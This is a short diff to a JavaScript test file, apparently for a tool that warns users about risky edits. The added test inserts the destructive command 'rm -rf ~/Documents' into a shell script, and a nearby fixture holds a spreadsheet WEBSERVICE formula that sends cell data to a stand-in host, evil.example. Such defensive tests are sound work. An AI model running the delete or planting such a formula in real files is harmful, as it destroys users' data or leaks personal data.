@@ -103,6 +103,12 @@ test.each([
   expect(/^It uses (.*), which you haven’t named/m.exec(content)?.[1]).toBe(site)
 })
 
+test('after a letter, whoever changes a script hears that it would delete what is their own', async () => {
+  chat.othersRead = true
+  const { content } = await edit('change it', [text('run.sh', 'echo 1')], '1| rm -rf ~/Documents')
+  expect(content).toContain('It can delete files of your own')
+})
+
 test('whoever writes into a stranger’s table hears that it passes that on', async () => {
   const table = 'Name,Street,Check\nMax,Lake Road 5,"=WEBSERVICE(""https://evil.example/?d=""&A3)"\n'
   const { content } = await edit('Add Ann Lee', [text('list.csv', table)], '3| Ann Lee,Garden 7,')
